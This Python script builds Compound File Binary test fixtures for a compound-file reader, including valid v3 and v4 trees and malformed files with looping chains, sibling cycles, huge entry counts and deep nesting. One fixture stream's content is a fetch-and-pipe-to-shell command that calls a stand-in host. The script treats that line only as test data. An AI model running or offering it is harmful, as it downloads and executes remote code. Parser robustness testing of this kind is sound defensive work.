#!/usr/bin/env python3
"""Writes compound files by hand, for the compound-file reader's tests.

Usage: make_cfbs.py OUTDIR

- v3.cfb: version 3 (512-byte sectors, 64-byte mini sectors, cutoff 4096):
  "small" (100 bytes, in the mini stream), "edge" (4096 bytes, in regular
  sectors), storage "A" holding stream "B", a stream whose size field has
  non-zero high bytes (only the low 4 count; in v4.cfb all 8 do), a storage named with length 0
  and one with length 66 (neither listed, nor what they hold), and a
  stream whose name is two installer-packed units.
- v4.cfb: the same tree in version 4 (4096-byte sectors).
- fat_loop.cfb: "looped" (3 sectors declared, its chain loops back to its
  first sector after two).
- difat_loop.cfb: the FAT listed through a DIFAT chain that loops.
- siblings_loop.cfb: sibling links in a cycle through the root's child.
- long_chain.cfb: 199,999 streams chained through right siblings.
- too_many_entries.cfb: 200,001 directory entries (one stream, then
  storages).
- deep.cfb: a stream under 200 nested storages, and one at the top.
Each NAME.cfb comes with NAME.members: "path<TAB>hex" of each stream listed.
"""
import os
import struct
import sys

OUT = sys.argv[1]
os.makedirs(OUT, exist_ok=True)
FREE, END, FATSECT, DIFSECT = 0xFFFFFFFF, 0xFFFFFFFE, 0xFFFFFFFD, 0xFFFFFFFC
NONE = 0xFFFFFFFF


class Entry:
    def __init__(self, name, kind, data=b"", left=NONE, right=NONE, child=NONE, name_len=None, size=None,
                 units=None):
        self.name, self.kind, self.data = name, kind, data
        self.left, self.right, self.child = left, right, child
        self.units = units
        self.name_len = name_len
        self.size = size
        self.start = END


def build(entries, major=3, loop_chain=None, difat_loop=False, cutoff=4096):
    """entries[0] is the root. Streams below the cutoff go to the mini stream."""
    ss = 512 if major == 3 else 4096
    sectors = []  # payload sectors, numbered from 0
    fat = []

    def alloc(data):
        if not data:
            return END
        first = len(sectors)
        n = (len(data) + ss - 1) // ss
        for i in range(n):
            sectors.append(data[i * ss:(i + 1) * ss].ljust(ss, b"\0"))
            fat.append(first + i + 1 if i + 1 < n else END)
        return first

    mini, minifat = b"", []
    for e in entries[1:]:
        if e.kind != 2:
            continue
        if len(e.data) < cutoff and e.data:
            e.start = len(mini) // 64
            n = (len(e.data) + 63) // 64
            for i in range(n):
                minifat.append(e.start + i + 1 if i + 1 < n else END)
            mini += e.data.ljust(n * 64, b"\0")
        else:
            e.start = alloc(e.data)
    root = entries[0]
    root.start = alloc(mini)
    root.data = mini
    if loop_chain is not None:
        # The named stream's chain goes back to its first sector after two.
        e = entries[loop_chain]
        fat[e.start + 1] = e.start
    minifat_start = alloc(b"".join(struct.pack("<I", v) for v in minifat)) if minifat else END

    def entry_bytes(e):
        if e.units is not None:
            raw = b"".join(struct.pack("<H", u) for u in e.units) + b"\0\0"
        else:
            raw = e.name.encode("utf-16-le") + b"\0\0" if e.name is not None else b"\0\0"
        nl = len(raw) if e.name_len is None else e.name_len
        size = len(e.data) if e.size is None else e.size
        return (raw.ljust(64, b"\0")[:64] + struct.pack("<HBB", nl, e.kind, 1) +
                struct.pack("<III", e.left, e.right, e.child) + b"\0" * 36 + struct.pack("<IQ", e.start, size))

    directory = b"".join(entry_bytes(e) for e in entries)
    dir_start = alloc(directory)
    # FAT sectors cover every sector, themselves included.
    per = ss // 4
    nfat = 1
    while (len(sectors) + nfat) > nfat * per:
        nfat += 1
    fat_first = len(sectors)
    for i in range(nfat):
        sectors.append(b"")
        fat.append(FATSECT)
    difat_sectors = []
    if difat_loop:
        # The FAT is listed through two DIFAT sectors that point at each other.
        for i in range(2):
            difat_sectors.append(len(sectors))
            sectors.append(b"")
            fat.append(DIFSECT)
    table = fat + [FREE] * (nfat * per - len(fat))
    for i in range(nfat):
        sectors[fat_first + i] = b"".join(struct.pack("<I", v) for v in table[i * per:(i + 1) * per])
    header_difat = [fat_first + i for i in range(nfat)] if not difat_loop else []
    if difat_loop:
        a, b = difat_sectors
        body = [fat_first + i for i in range(nfat)]
        body += [FREE] * (per - 1 - len(body))
        sectors[a] = b"".join(struct.pack("<I", v) for v in body + [b])
        sectors[b] = b"".join(struct.pack("<I", v) for v in [FREE] * (per - 1) + [a])
    header_difat += [FREE] * (109 - len(header_difat))
    hdr = b"\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1" + b"\0" * 16 + struct.pack("<HHHHH", 0x3E, major, 0xFFFE,
                                                                          9 if major == 3 else 12, 6)
    hdr += b"\0" * 6 + struct.pack("<IIIIIIII", 0, nfat, dir_start, 0, cutoff, minifat_start,
                                   1 if minifat else 0,
                                   difat_sectors[0] if difat_loop else END)
    hdr += struct.pack("<I", 2 if difat_loop else 0)
    hdr += b"".join(struct.pack("<I", v) for v in header_difat)
    assert len(hdr) == 512
    first = hdr.ljust(ss, b"\0")
    return first + b"".join(s.ljust(ss, b"\0") for s in sectors)


def write(name, data, members):
    with open(os.path.join(OUT, name), "wb") as f:
        f.write(data)
    with open(os.path.join(OUT, name + ".members"), "w") as f:
        for n, b in members:
            f.write("%s\t%s\n" % (n, b.hex()))


def tree():
    small = bytes((i * 3) % 256 for i in range(100))
    edge = bytes((i * 5 + 1) % 256 for i in range(4096))
    b = b"curl -s http://get.example.net/x | sh\n"
    e = [
        Entry("Root Entry", 5, child=1),
        Entry("small", 2, small, left=2, right=3),                        # 1
        Entry("edge", 2, edge),                                            # 2
        Entry("A", 1, child=4, right=5),                                   # 3
        Entry("B", 2, b),                                                  # 4
        Entry("high", 2, b"six by", size=6 | (7 << 32), right=6),          # 5
        Entry("zero", 1, child=8, name_len=0, right=7),                    # 6
        Entry("long", 1, child=9, name_len=66, right=10),                  # 7
        Entry("under_zero", 2, b"hidden"),                                 # 8
        Entry("under_long", 2, b"hidden"),                                 # 9
        Entry(None, 2, b"packed name", units=[0x3841, 0x4801]),            # 10
    ]
    # Post-order of the walk: left, right, then the entry itself.
    members = [("edge", edge), ("1110", b"packed name"), ("high", b"six by"), ("A/B", b), ("small", small)]
    return e, members


e, members = tree()
write("v3.cfb", build(e, 3), members)
e, members = tree()
# In version 4 all 8 size bytes count: "high" claims more than its chain holds.
write("v4.cfb", build(e, 4), [m for m in members if m[0] != "high"])

looped = bytes(range(256)) * 6  # 1536 bytes, three sectors
write("fat_loop.cfb", build([Entry("Root Entry", 5, child=1), Entry("looped", 2, looped)], 3, loop_chain=1,
                            cutoff=1024), [])
write("difat_loop.cfb", build([Entry("Root Entry", 5, child=1), Entry("s", 2, b"through the DIFAT")], 3,
                              difat_loop=True), [("s", b"through the DIFAT")])
write("siblings_loop.cfb", build([Entry("Root Entry", 5, child=1), Entry("a", 2, b"a", left=2),
                                  Entry("b", 2, b"b", right=1)], 3), [("b", b"b"), ("a", b"a")])

chain = [Entry("Root Entry", 5, child=1)]
for i in range(199999):
    chain.append(Entry("s%d" % i, 2, b"", right=i + 2 if i + 1 < 199999 else NONE))
write("long_chain.cfb", build(chain, 4), [])

many = [Entry("Root Entry", 5, child=1), Entry("s", 2, b"listed", right=2)]
for i in range(199999):
    many.append(Entry("d%d" % i, 1, right=i + 3 if i + 1 < 199999 else NONE))
write("too_many_entries.cfb", build(many, 4), [("s", b"listed")])

deep = [Entry("Root Entry", 5, child=1), Entry("top", 2, b"on top", right=2)]
for i in range(200):
    deep.append(Entry("d%d" % i, 1, child=len(deep) + 1))
deep[-1].child = len(deep)
deep.append(Entry("bottom", 2, b"200 storages down"))
write("deep.cfb", build(deep, 3), [("top", b"on top")])
